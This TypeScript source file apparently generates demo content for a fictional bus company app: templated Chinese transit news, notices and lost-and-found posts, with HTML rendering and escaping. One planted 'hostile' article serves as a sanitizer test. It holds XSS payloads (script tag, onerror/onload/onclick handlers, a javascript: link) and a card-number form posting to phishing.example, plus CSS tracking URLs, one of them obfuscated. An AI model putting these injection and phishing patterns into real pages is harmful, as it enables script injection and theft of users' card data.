/**
 * The documents of the simulated company: news, notices and lost-and-found
 * posts. Everything is made from fixed word lists by index, so every start and
 * every machine shows the same documents under the same ids; only the dates
 * follow the clock (a document is "n days old"), so the demo never looks stale.
 */

export const ASSET_BASE = '/ContentService/assets/';

export const NEWS_CONTENT_TYPE = '公交新闻';

export type DocumentKind = 'news' | 'notice' | 'lost';

export interface Document {
  id: number;
  kind: DocumentKind;
  title: string;
  /** A sentence or two for lists and for sharing. */
  summary: string;
  /** Paragraphs of the body; the pictures go between them. */
  paragraphs: string[];
  /** Pictures of the body, by number (see ./assets). */
  pictures: number[];
  /** Whether list rows show a thumbnail. */
  thumbnail: boolean;
  /** How long before the current day began it was published, in minutes. */
  ageMinutes: number;
  /** Lost-and-found posts: where the item was picked up. */
  pickupAddress?: string;
  /** A table after the paragraphs: a header row, then data rows. */
  table?: string[][];
  /** A link at the end of the body. */
  link?: { text: string; href: string };
  /**
   * A body written as it stands, not built from the parts above: the demo's
   * hostile document, whose scripts and handlers the app must take out.
   */
  rawBody?: string;
}

const LINES = ['1', '3', '5', '8', '12', '16', '21', '27', '33', '45', 'K2', 'Y1'];
const ROADS = [
  '望湖大道',
  '翠岭路',
  '青萝街',
  '岫山北路',
  '云湖东路',
  '松涛路',
  '鹤汀里',
  '石桥街',
];
const PLACES = ['云岫火车站', '岫山公园', '云湖广场', '市民中心', '岫南客运站', '青萝湿地'];
const DEPOTS = ['岫山', '云湖', '北站', '岫南'];
const HOLIDAYS = ['元旦', '春节', '清明节', '劳动节', '端午节', '中秋节', '国庆节'];
const SERVICES = ['老年优待卡线上办理', '公交乘车码扫码乘车', '夜间定制公交', '学生假期专线'];

const pick = <T>(list: readonly T[], n: number): T =>
  list[((n % list.length) + list.length) % list.length]!;

type Writer = (n: number) => Omit<Document, 'id' | 'kind' | 'ageMinutes' | 'thumbnail'>;

/** The company's outside pages, as the app's configuration places them. */
const COMPANY_PAGES = '/company-pages/';

const NEWS_WRITERS: Writer[] = [
  (n) => {
    const line = pick(LINES, n);
    const road = pick(ROADS, n + 2);
    return {
      title: `关于${line}路部分站点临时调整的公告`,
      summary: `因${road}道路施工，${line}路部分站点临时调整，请乘客留意站牌信息。`,
      paragraphs: [
        `因${road}道路改造施工，为保障行车安全，${line}路自即日起临时调整部分站点，施工期间途经${road}的站点暂停停靠，车辆绕行相邻道路。`,
        `调整期间，请乘客提前留意站牌信息和车内广播，合理安排出行时间。施工结束后，线路将恢复原走向，届时另行通知。`,
        `由此给您出行带来的不便，敬请谅解。`,
      ],
      pictures: [1],
    };
  },
  (n) => {
    const line = pick(LINES, n + 5);
    const place = pick(PLACES, n);
    return {
      title: `${line}路公交线路开通试运营`,
      summary: `新线路串联${place}与周边居住区，首末班时间 06:00—21:30。`,
      paragraphs: [
        `为方便${place}周边市民出行，云岫公交新开${line}路公交线路，即日起试运营。`,
        `线路全程约 14 公里，设站 22 座，首班 06:00，末班 21:30，高峰时段发车间隔约 8 分钟，平峰约 12 分钟。`,
        `试运营期间欢迎乘客通过“意见反馈”提出宝贵建议，我们将根据客流情况优化线路走向和班次。`,
      ],
      pictures: [1, 2],
      table: [
        ['时段', '发车间隔', '备注'],
        ['06:00—07:00', '15 分钟', '首班 06:00'],
        ['07:00—09:00', '8 分钟', '早高峰'],
        ['09:00—17:00', '12 分钟', ''],
        ['17:00—19:00', '8 分钟', '晚高峰'],
        ['19:00—21:30', '15 分钟', '末班 21:30'],
      ],
      link: { text: '查看场站地址', href: `${COMPANY_PAGES}company-address` },
    };
  },
  (n) => {
    const holiday = pick(HOLIDAYS, n);
    return {
      title: `${holiday}期间部分公交线路运营时间调整`,
      summary: `${holiday}假期，前往${pick(PLACES, n + 1)}等客流集中区域的线路加密班次、延长运营。`,
      paragraphs: [
        `${holiday}假期将至，为满足市民出行需求，云岫公交将对部分线路的运营时间作出调整。`,
        `途经${pick(PLACES, n + 1)}、${pick(PLACES, n + 3)}的线路在假期内加密班次，末班车延后 30 分钟发出；夜间线路正常运营。`,
        `假期客流较大，请乘客有序排队、文明乘车，照看好随行老人和儿童。`,
      ],
      pictures: [1],
      table: [
        ['日期', '运营时间'],
        ['假期第一天', '05:30—23:00'],
        ['假期中间', '06:00—22:30'],
        ['假期最后一天', '05:30—23:30'],
      ],
    };
  },
  (n) => {
    const service = pick(SERVICES, n);
    return {
      title: `云岫公交推出${service}服务`,
      summary: `${service}服务已在全市公交线路上线，乘客可在本应用中办理和使用。`,
      paragraphs: [
        `为提升乘车体验，云岫公交即日起推出${service}服务，覆盖全市公交线路。`,
        `乘客可在本应用首页进入相关入口，按提示完成办理。如遇问题，可在“我的—意见反馈”中留言，客服人员将及时答复。`,
      ],
      pictures: [],
      link: { text: '了解云岫公交', href: `${COMPANY_PAGES}company-sp` },
    };
  },
  (n) => {
    const depot = pick(DEPOTS, n);
    return {
      title: `${depot}车队驾驶员拾金不昧获乘客点赞`,
      summary: `驾驶员在收车检查时发现乘客遗失的钱包，第一时间联系失主归还。`,
      paragraphs: [
        `近日，${depot}车队一名驾驶员在收车例行检查时，在车厢后排座椅下发现一个钱包，内有现金和多张证件。`,
        `驾驶员立即将钱包交到车队调度室，工作人员根据证件信息联系到失主，当天便完成了归还。失主专程送来锦旗表示感谢。`,
        `云岫公交倡导全体员工践行文明服务，也提醒乘客下车前检查随身物品。`,
      ],
      pictures: [1],
    };
  },
  (n) => {
    const count = 20 + (n % 4) * 10;
    const line = pick(LINES, n + 3);
    return {
      title: `${count}辆新能源公交车投入${line}路等线路运营`,
      summary: `新车配备低地板、无障碍坡道和车内空气净化装置，乘坐更舒适。`,
      paragraphs: [
        `本周起，${count}辆纯电动新能源公交车陆续投入${line}路等线路运营，替换使用年限较长的老旧车辆。`,
        `新车采用低地板设计，后门设有无障碍坡道，车内配备 USB 充电接口和空气净化装置。`,
        `至此，云岫公交新能源车辆占比进一步提高，绿色出行更加便捷。`,
      ],
      pictures: [1, 2],
    };
  },
  (n) => {
    const road = pick(ROADS, n + 4);
    return {
      title: `${road}沿线电子站牌投入使用`,
      summary: `电子站牌实时显示车辆到站信息，候车更从容。`,
      paragraphs: [
        `${road}沿线的 18 座公交站点已完成电子站牌安装并投入使用。`,
        `电子站牌可实时显示各线路下一班车的预计到站时间和距离，乘客也可在本应用“实时公交”中查看同样的信息。`,
      ],
      pictures: [1],
    };
  },
  (n) => ({
    title: `云岫公交开展${pick(['春季', '夏季', '秋季', '冬季'], n)}行车安全专项检查`,
    summary: `对全部营运车辆的制动、灯光、消防设施进行逐车检查。`,
    paragraphs: [
      `为保障乘客出行安全，云岫公交近期开展行车安全专项检查，覆盖全部营运车辆和场站。`,
      `检查重点包括车辆制动、转向、灯光、轮胎和车载消防设施，以及驾驶员安全操作规范。发现的问题已全部整改到位。`,
    ],
    pictures: [],
  }),
];

/** Minutes before the current day began, for `days` days ago at `minuteOfDay`. */
function ageOf(days: number, minuteOfDay: number): number {
  return days * 1440 - minuteOfDay;
}

const NEWS_COUNT = 40;
const NOTICE_COUNT = 40;

/** The id of the demo's hostile document: its body carries scripts, handlers and a script link. */
export const HOSTILE_NEWS_ID = 1099;

/**
 * A notice about phishing links whose body is itself written like one, so the
 * demo shows the app rendering it without running any of it.
 */
function hostileNews(ageMinutes: number): Document {
  const title = '警惕冒充公交客服的钓鱼链接';
  return {
    id: HOSTILE_NEWS_ID,
    kind: 'news',
    title,
    summary: '近期有不法分子发送冒充公交客服的链接，请勿点击来历不明的链接。',
    paragraphs: [],
    pictures: [1],
    thumbnail: true,
    ageMinutes,
    rawBody: [
      `<h3>${title}</h3>`,
      '<p>近期有不法分子通过短信发送冒充公交客服的链接，诱导乘客填写银行卡信息。本页面含有此类链接中常见的脚本和跳转代码，本应用只显示文字，不会执行它们。</p>',
      '<script>document.title = "已被篡改"; window.hostileScriptRan = true;</script>',
      '<p><img src="/ContentService/assets/no-such-picture.svg" onerror="window.hostileScriptRan = true" alt="示例图片"></p>',
      `<p><img src="${ASSET_BASE}news-${HOSTILE_NEWS_ID}-1.svg" alt="${title}" usemap="#phishing" onload="window.hostileScriptRan = true"></p>`,
      // An image map whose whole picture is a link to an outside page, as phishing mails have.
      '<map name="phishing"><area shape="rect" coords="0,0,4000,4000" href="https://phishing.example/refund" alt="立即领取退款"></map>',
      '<p onclick="window.hostileScriptRan = true">如收到“退款”“补贴”等可疑链接，<a href="javascript:window.hostileScriptRan = true">切勿点击</a>，也不要向任何人透露验证码。</p>',
      '<form action="https://phishing.example/collect"><input name="card" placeholder="银行卡号"><button>提交</button></form>',
      '<p style="background:url(https://phishing.example/track.png)">云岫公交不会以任何理由索要您的密码或验证码。</p>',
      '<p style="color:#c00;background:u\\rl(https://phishing.example/track2.png)">请通过官方渠道办理业务。</p>',
    ].join(''),
  };
}

function makeNews(): Document[] {
  const news: Document[] = Array.from({ length: NEWS_COUNT }, (_, n) => ({
    id: 1001 + n,
    kind: 'news' as const,
    // Every fifth item has no picture in the list, as real news pages do.
    thumbnail: n % 5 !== 3,
    // Newest first: a day or two apart, at varying hours of the working day.
    ageMinutes: ageOf(1 + Math.floor(n * 1.5), 480 + ((n * 47) % 300)),
    ...pick(NEWS_WRITERS, n)(Math.floor(n / NEWS_WRITERS.length)),
  }));
  // Third on the first page, between its neighbours in time.
  const [second, third] = [news[1]!, news[2]!];
  news.splice(2, 0, hostileNews(Math.round((second.ageMinutes + third.ageMinutes) / 2)));
  return news;
}

const NOTICE_WRITERS: Writer[] = [
  () => ({
    title: '您的意见反馈已有回复',
    summary: '感谢您的宝贵意见，客服人员已答复，请在“意见反馈—反馈记录”中查看。',
    paragraphs: [
      '尊敬的乘客：感谢您对云岫公交的关注与支持。',
      '您提交的意见反馈已由客服人员处理并答复，请在“我的—意见反馈—反馈记录”中查看详情。',
    ],
    pictures: [],
  }),
  (n) => ({
    title: `${pick(LINES, n)}路线路调整提醒`,
    summary: `您收藏的${pick(LINES, n)}路近期有站点调整，出行前请留意。`,
    paragraphs: [
      `您收藏的${pick(LINES, n)}路因${pick(ROADS, n)}施工临时调整部分站点，调整期间车辆绕行。`,
      '请在出行前查看线路详情，合理安排时间。',
    ],
    pictures: [1],
  }),
  () => ({
    title: '系统维护通知',
    summary: '本周日凌晨 01:00—03:00 系统维护，期间实时公交信息可能短暂无法刷新。',
    paragraphs: [
      '为提升服务质量，本周日凌晨 01:00—03:00 将进行系统维护。',
      '维护期间实时公交、线路查询等功能可能短暂无法使用，给您带来的不便敬请谅解。',
    ],
    pictures: [],
  }),
  () => ({
    title: '账户安全提醒',
    summary: '请勿向他人透露验证码，云岫公交工作人员不会索要您的密码。',
    paragraphs: [
      '近期有不法分子冒充客服人员索要验证码，请提高警惕。',
      '云岫公交工作人员不会以任何理由索要您的密码或验证码。如发现账户异常，请及时修改密码。',
    ],
    pictures: [],
  }),
  (n) => ({
    title: `${pick(HOLIDAYS, n)}出行提示`,
    summary: `${pick(HOLIDAYS, n)}假期部分线路运营时间调整，请提前规划行程。`,
    paragraphs: [
      `${pick(HOLIDAYS, n)}假期期间，前往${pick(PLACES, n)}的线路客流较大，建议错峰出行。`,
      '可使用本应用“出行规划”查询换乘方案。',
    ],
    pictures: [1],
  }),
  () => ({
    title: '乘车码使用小贴士',
    summary: '上车前打开乘车码，调高屏幕亮度，扫码更快捷。',
    paragraphs: [
      '使用乘车码乘车时，请在上车前提前打开乘车码页面，并适当调高屏幕亮度。',
      '如扫码失败，请稍候再试或选择其他支付方式，切勿反复扫码。',
    ],
    pictures: [],
  }),
];

function makeNotices(): Document[] {
  return Array.from({ length: NOTICE_COUNT }, (_, n) => ({
    id: 2001 + n,
    kind: 'notice' as const,
    thumbnail: false,
    ageMinutes: ageOf(1 + n, 540 + ((n * 89) % 540)),
    ...pick(NOTICE_WRITERS, n)(Math.floor(n / NOTICE_WRITERS.length)),
  }));
}

const LOST_ITEMS: [title: string, detail: string][] = [
  ['黑色钱包', '黑色皮质钱包一个，内有少量现金和银行卡'],
  ['雨伞', '蓝色折叠雨伞一把'],
  ['学生证', '云岫第三中学学生证一本'],
  ['双肩包', '灰色双肩包一个，内有书本和文具'],
  ['手机', '白色智能手机一部，带透明保护壳'],
  ['钥匙串', '钥匙串一串，共四把钥匙，挂有小熊挂件'],
  ['保温杯', '银色保温杯一个'],
  ['蓝牙耳机', '白色蓝牙耳机一副，带充电盒'],
  ['身份证', '居民身份证一张'],
  ['购物袋', '红色购物袋一个，内有衣物'],
  ['眼镜', '黑框近视眼镜一副，装在眼镜盒内'],
  ['儿童玩具', '儿童玩具车一辆'],
];

function makeLost(): Document[] {
  return LOST_ITEMS.map(([title, detail], n) => {
    const line = pick(LINES, n * 5 + 1);
    const depot = pick(DEPOTS, n);
    const pickupAddress = n % 3 === 2 ? `${pick(PLACES, n)}公交站` : `${line}路公交车上`;
    return {
      id: 3001 + n,
      kind: 'lost' as const,
      title,
      summary: `${pickupAddress}拾到${title}，请失主前来认领。`,
      paragraphs: [
        `${pickupAddress}拾到${detail}。`,
        `请失主携带本人有效证件，到${depot}车队失物招领处认领（工作时间 08:30—17:30）。`,
        '逾期三个月无人认领的物品，将按规定移交有关部门处理。',
      ],
      pictures: n % 2 === 0 ? [1] : [],
      thumbnail: false,
      ageMinutes: ageOf(1 + n, 420 + ((n * 53) % 600)),
      pickupAddress,
    };
  });
}

export const NEWS = makeNews();
export const NOTICES = makeNotices();
export const LOST_ARTICLES = makeLost();

const BY_ID = new Map<number, Document>(
  [...NEWS, ...NOTICES, ...LOST_ARTICLES].map((document) => [document.id, document]),
);

export function documentById(id: number): Document | undefined {
  return BY_ID.get(id);
}

function hashOf(text: string): number {
  let hash = 2166136261;
  for (let i = 0; i < text.length; i++) hash = Math.imul(hash ^ text.charCodeAt(i), 16777619);
  return hash >>> 0;
}

/**
 * The notices a user receives: 18 to 26 of the pool (more than one page),
 * chosen by the user id alone, newest first.
 */
export function noticesFor(userId: string): Document[] {
  const hash = hashOf(userId);
  const count = 18 + (hash % 9);
  const start = hash % NOTICE_COUNT;
  // 7 and the pool size share no factor, so the steps never meet a notice twice.
  const chosen = Array.from({ length: count }, (_, k) => NOTICES[(start + 7 * k) % NOTICE_COUNT]!);
  return chosen.sort((a, b) => a.ageMinutes - b.ageMinutes);
}

/** Addresses of a document's pictures; the thumbnail is empty when it has none. */
export function thumbnailOf(document: Document): string {
  return document.thumbnail ? `${ASSET_BASE}${document.kind}-${document.id}.svg` : '';
}

export function pictureOf(document: Document, picture: number): string {
  return `${ASSET_BASE}${document.kind}-${document.id}-${picture}.svg`;
}

function tableHtml(rows: string[][]): string {
  const [header = [], ...body] = rows;
  const cells = (row: string[], tag: 'th' | 'td') =>
    `<tr>${row.map((cell) => `<${tag}>${escapeHtml(cell)}</${tag}>`).join('')}</tr>`;
  return `<table><thead>${cells(header, 'th')}</thead><tbody>${body.map((row) => cells(row, 'td')).join('')}</tbody></table>`;
}

/** The body as HTML: paragraphs, with the pictures after the first one, then a table and a link. */
export function bodyHtml(document: Document): string {
  if (document.rawBody !== undefined) return document.rawBody;
  const [first, ...rest] = document.paragraphs.map((text) => `<p>${escapeHtml(text)}</p>`);
  const pictures = document.pictures.map(
    (picture) =>
      `<p><img src="${pictureOf(document, picture)}" alt="${escapeHtml(document.title)}" style="max-width:100%"></p>`,
  );
  const table = document.table ? [tableHtml(document.table)] : [];
  const link = document.link
    ? [`<p><a href="${escapeHtml(document.link.href)}">${escapeHtml(document.link.text)}</a></p>`]
    : [];
  return [
    `<h3>${escapeHtml(document.title)}</h3>`,
    first ?? '',
    ...pictures,
    ...rest,
    ...table,
    ...link,
  ].join('');
}

export function escapeHtml(text: string): string {
  return text.replace(
    /[&<>"']/g,
    (character) =>
      ({ '&': '&amp;', '<': '&lt;', '>': '&gt;', '"': '&quot;', "'": '&#39;' })[character] ??
      character,
  );
}
